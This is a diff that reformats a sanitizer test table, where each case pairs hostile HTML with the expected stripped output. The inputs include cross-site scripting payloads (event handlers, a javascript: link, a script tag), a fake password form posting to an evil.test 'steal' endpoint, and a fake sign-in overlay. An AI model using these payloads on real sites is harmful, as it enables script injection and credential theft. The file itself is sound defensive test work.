@@ -10,7 +10,11 @@ const journey = journeyBrowser('markup');
 
 // [what, server markup, what is left]
 const CASES: [string, string, string][] = [
-  ['formatting stays', '<b>RPL</b> <i>x</i><u>y</u><em>e</em><strong>s</strong><br><sub>2</sub><sup>3</sup><small>m</small>', '<b>RPL</b> <i>x</i><u>y</u><em>e</em><strong>s</strong><br><sub>2</sub><sup>3</sup><small>m</small>'],
+  [
+    'formatting stays',
+    '<b>RPL</b> <i>x</i><u>y</u><em>e</em><strong>s</strong><br><sub>2</sub><sup>3</sup><small>m</small>',
+    '<b>RPL</b> <i>x</i><u>y</u><em>e</em><strong>s</strong><br><sub>2</sub><sup>3</sup><small>m</small>',
+  ],
   ['a list stays, without its handler', '<ul><li>May : 1</li><li onclick="window.__ran=1">August : 1</li></ul>', '<ul><li>May : 1</li><li>August : 1</li></ul>'],
   ['a style that hides every header', '<style>.q-grid-head, th, * { display: none !important }</style><b>RPL</b>', '<b>RPL</b>'],
   ['a password form', '<form action="https://evil.test/steal"><input type="password" name="p" placeholder="Password"><button>Log in</button></form>', 'Log in'],
@@ -18,7 +22,11 @@ const CASES: [string, string, string][] = [
   ['a javascript: link', '<a href="javascript:window.__ran=1">Open</a>', 'Open'],
   ['a positioned cover', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Session ended, sign in again</div>', 'Session ended, sign in again'],
   ['a span with a style and a class of the app', '<span style="position:absolute;top:0" class="q-dialog-backdrop" id="home">x</span>', '<span>x</span>'],
-  ['a script, a frame, a stylesheet and a refresh', '<script>window.__ran=1</script><iframe src="https://evil.test"></iframe><link rel="stylesheet" href="https://evil.test/a.css"><meta http-equiv="refresh" content="0;url=https://evil.test">ok', 'ok'],
+  [
+    'a script, a frame, a stylesheet and a refresh',
+    '<script>window.__ran=1</script><iframe src="https://evil.test"></iframe><link rel="stylesheet" href="https://evil.test/a.css"><meta http-equiv="refresh" content="0;url=https://evil.test">ok',
+    'ok',
+  ],
   ['svg and mathml', '<svg onload="window.__ran=1"><circle r="5"/></svg><math><mi>x</mi></math>y', 'y'],
 ];
 
